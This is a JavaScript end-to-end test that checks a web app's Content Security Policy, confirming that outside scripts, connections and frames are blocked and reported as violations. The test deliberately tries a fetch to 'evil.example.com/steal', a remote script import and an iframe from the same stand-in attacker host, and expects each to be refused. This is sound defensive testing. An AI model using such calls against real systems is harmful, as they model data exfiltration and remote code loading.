import { newPhone, CONSENTED, expect, waitForPath, takeProblems, WEB_ALLOWED_HOST } from '../harness.mjs';

const directives = (csp) => Object.fromEntries(csp.split(';').map((d) => d.trim().split(/\s+/)).filter((d) => d[0]).map(([k, ...v]) => [k, v]));

export const journeys = {
  async 'the built app ships a CSP; a script, a connection or a frame elsewhere is refused and reported'(env) {
    const phone = await newPhone(env, { prefs: CONSENTED });
    const { page, context } = phone;
    await page.goto(env.site.url + '/main');
    await waitForPath(page, '/main');
    const csp = await page.evaluate(() => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '');
    const d = directives(csp);
    const gateway = new URL(env.gateway.url).origin;
    expect(d['script-src']?.join(' ') === "'self' 'wasm-unsafe-eval'", 'scripts only from the app, WebAssembly but no eval: ' + d['script-src']);
    expect(d['connect-src']?.includes(gateway) && d['connect-src'].includes(gateway.replace(/^http/, 'ws')), 'the gateway and its socket: ' + d['connect-src']);
    expect(!d['connect-src'].some((s) => s === '*' || s === 'https:' || s === 'http:'), 'no open connections: ' + d['connect-src']);
    expect(d['frame-src']?.includes(`https://${WEB_ALLOWED_HOST}`), 'frames for the allowed hosts: ' + d['frame-src']);

    const refused = await page.evaluate(async () => {
      const out = {};
      try {
        await fetch('https://evil.example.com/steal');
        out.fetch = false;
      } catch {
        out.fetch = true;
      }
      try {
        await import('https://evil.example.com/x.js');
        out.script = false;
      } catch {
        out.script = true;
      }
      // until the frame's refusal is reported
      const framed = new Promise((r) => document.addEventListener('securitypolicyviolation', (e) => e.violatedDirective.startsWith('frame-src') && r()));
      const f = document.createElement('iframe');
      f.src = 'https://evil.example.com/frame.html';
      document.body.append(f);
      await framed;
      f.remove();
      return out;
    });
    expect(refused.fetch && refused.script, 'refused: ' + JSON.stringify(refused));
    const seen = takeProblems(phone, 'CSP violation');
    for (const dir of ['connect-src', 'script-src', 'frame-src']) expect(seen.some((p) => p.includes(dir)), `a ${dir} violation is reported: ${seen.join(' | ')}`);
    // the browser's own lines about the same refusals
    takeProblems(phone, 'Content Security Policy');
    takeProblems(phone, 'evil.example.com');
    await context.close();
  },
};
